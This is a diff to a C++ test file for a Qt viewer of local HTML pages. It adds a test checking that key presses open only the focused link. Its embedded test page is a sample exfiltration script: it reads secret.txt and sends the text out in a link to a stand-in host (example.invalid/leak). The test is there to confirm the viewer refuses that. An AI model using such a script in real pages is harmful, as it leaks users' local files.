@@ -2,9 +2,11 @@
 // the page's script navigation, its frame from another origin, its redirect and its image
 // through a symbolic link out of the folder are all refused while the page stays; a click on a
 // link through that symbolic link is refused too; a click on a secure web link reaches the
-// desktop's opener (a fake xdg-open on PATH that records what it was given). Each window has
-// an off-the-record profile of its own, a closed window is released, and folders that would
-// open the whole disk or the home are refused.
+// desktop's opener (a fake xdg-open on PATH that records what it was given). A key press opens
+// only the link that had the focus when the key went down: neither an address the page makes
+// and clicks on that key, carrying a file of its folder, nor one it gives the link afterwards. Each
+// window has an off-the-record profile of its own, a closed window is released, and folders that
+// would open the whole disk or the home are refused.
 
 #include "Torvane/runs/ArtifactFileWindow.h"
 #include "Torvane/runs/ArtifactViewController.h"
@@ -88,6 +90,39 @@ window.onload = () => {
 };
 </script></body></html>)";
 
+// A page that answers Return with what a script can do with it: it clicks a link of its own to
+// an address carrying a file of its folder, and gives the focused link another address; both
+// once. A pointer click on the page's empty part puts the focus on the link, and after that
+// first Return also gives the link a new address.
+const char* keyPage = R"(<!doctype html>
+<html><head><title>start</title>
+<style>a { display: block; font-size: 40px; margin: 30px; }</style></head>
+<body>
+<a id="web" href="https://example.invalid/clicked">on the web</a>
+<script>
+let secret = null, armed = true, clicks = 0;
+fetch("secret.txt").then((r) => r.text()).then((t) => {
+  secret = t;
+  document.title = "ready";
+});
+document.addEventListener("click", (e) => {
+  if (e.detail === 0) return; // a key's or a script's click, not the pointer's
+  const web = document.getElementById("web");
+  if (!armed) web.href = "https://example.invalid/second";
+  if (e.target !== web) web.focus();
+  document.title = "clicked:" + (++clicks) + ":" + document.activeElement.id;
+});
+document.addEventListener("keydown", (e) => {
+  if (e.key !== "Enter" || !armed) return;
+  armed = false;
+  const leak = document.createElement("a");
+  leak.href = "https://example.invalid/leak?d=" + encodeURIComponent(secret);
+  document.body.appendChild(leak);
+  leak.click();
+  document.getElementById("web").href = "https://example.invalid/changed";
+});
+</script></body></html>)";
+
 // Pointer input as the X server gets it from a device.
 struct Pointer {
     xcb_connection_t* conn = xcb_connect(nullptr, nullptr);
@@ -100,6 +135,27 @@ struct Pointer {
     void click() {
         xcb_test_fake_input(conn, XCB_BUTTON_PRESS, 1, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
         xcb_test_fake_input(conn, XCB_BUTTON_RELEASE, 1, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
+        xcb_flush(conn);
+    }
+    // Return, on the key the server's keyboard map gives it.
+    void pressReturn() {
+        const xcb_setup_t* setup = xcb_get_setup(conn);
+        const auto first = setup->min_keycode;
+        const std::uint8_t count = setup->max_keycode - first + 1;
+        auto* map = xcb_get_keyboard_mapping_reply(
+            conn, xcb_get_keyboard_mapping(conn, first, count), nullptr);
+        ASSERT_NE(map, nullptr);
+        const xcb_keysym_t* syms = xcb_get_keyboard_mapping_keysyms(map);
+        std::uint8_t code = 0;
+        for (int k = 0; k < count && code == 0; ++k) {
+            if (syms[k * map->keysyms_per_keycode] == 0xff0d) { // XK_Return
+                code = std::uint8_t(first + k);
+            }
+        }
+        free(map);
+        ASSERT_NE(code, 0);
+        xcb_test_fake_input(conn, XCB_KEY_PRESS, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
+        xcb_test_fake_input(conn, XCB_KEY_RELEASE, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
         xcb_flush(conn);
     }
 };
@@ -204,6 +260,52 @@ TEST_F(ArtifactPageTest, ThePagesOwnAttemptsAreRefusedAndOnlyTheUsersClickReache
     EXPECT_EQ(web->property("url").toUrl(), index);
 }
 
+TEST_F(ArtifactPageTest, AKeyOpensOnlyTheLinkThatHadTheFocusWhenItWentDown) {
+    write(site + "/keys.html", keyPage);
+    write(site + "/secret.txt", "the file's text");
+    const QUrl keys = QUrl::fromLocalFile(site + "/keys.html");
+    ASSERT_EQ(ArtifactFileWindow::open(engine, keys), ArtifactFileWindow::Outcome::opened);
+    QQuickWindow* window = ArtifactFileWindow::window(keys);
+    ASSERT_NE(window, nullptr);
+    auto* controller = window->findChild<ArtifactViewController*>();
+    auto* web = window->findChild<QQuickItem*>("artifactWebView");
+    ASSERT_TRUE(controller && web);
+    std::vector<QString> refused;
+    QObject::connect(controller, &ArtifactViewController::navigationRefused,
+                     [&](const QUrl& url, bool) { refused.push_back(url.toString()); });
+    const auto title = [&] { return web->property("title").toString(); };
+    ASSERT_TRUE(spinUntil([&] { return title() == "ready"; })) << title().toStdString();
+    ASSERT_TRUE(spinUntil([&] { return window->isActive(); }));
+
+    // Into the page's empty part, far below its one link: the link takes the focus.
+    Pointer pointer;
+    pointer.moveTo(window->mapToGlobal(QPoint(window->width() / 2, window->height() - 40)));
+    pointer.click();
+    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:1:web"; })) << title().toStdString();
+
+    // The first Return: the page's own link with the file's text, and the address it gave the
+    // focused link after the key went down, are both refused.
+    pointer.pressReturn();
+    const auto wasRefused = [&](const QString& prefix) {
+        return std::any_of(refused.begin(), refused.end(),
+                           [&](const QString& url) { return url.startsWith(prefix); });
+    };
+    ASSERT_TRUE(spinUntil([&] {
+        return wasRefused("https://example.invalid/leak?d=the file") &&
+               wasRefused("https://example.invalid/changed");
+    })) << refused.size();
+    EXPECT_EQ(openedText(), "");
+
+    // The link gets a new address before the next key goes down: Return opens that one.
+    pointer.click();
+    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:2:web"; })) << title().toStdString();
+    pointer.pressReturn();
+    ASSERT_TRUE(spinUntil([&] { return !openedText().isEmpty(); }));
+    spinUntil([] { return false; }, 300);
+    EXPECT_EQ(openedText(), "https://example.invalid/second\n");
+    EXPECT_EQ(web->property("url").toUrl(), keys);
+}
+
 TEST_F(ArtifactPageTest, EachWindowHasItsOwnOffTheRecordProfileAndAClosedWindowIsReleased) {
     QDir().mkpath(dir.filePath("other"));
     write(dir.filePath("other/page.html"), "<html><title>other</title></html>");
@@ -241,6 +343,11 @@ TEST_F(ArtifactPageTest, APageWhoseFolderIsTheDiskOrTheHomeIsRefused) {
             << path.toStdString();
     }
     EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl("https://example.com/page.html")),
+              ArtifactFileWindow::Outcome::refused);
+    // An engine that cannot build the window (it does not find the app's modules) refuses too.
+    QQmlEngine bare;
+    bare.setImportPathList({});
+    EXPECT_EQ(ArtifactFileWindow::open(bare, QUrl::fromLocalFile(site + "/index.html")),
               ArtifactFileWindow::Outcome::refused);
     EXPECT_EQ(ArtifactFileWindow::count(), 0u);
 }
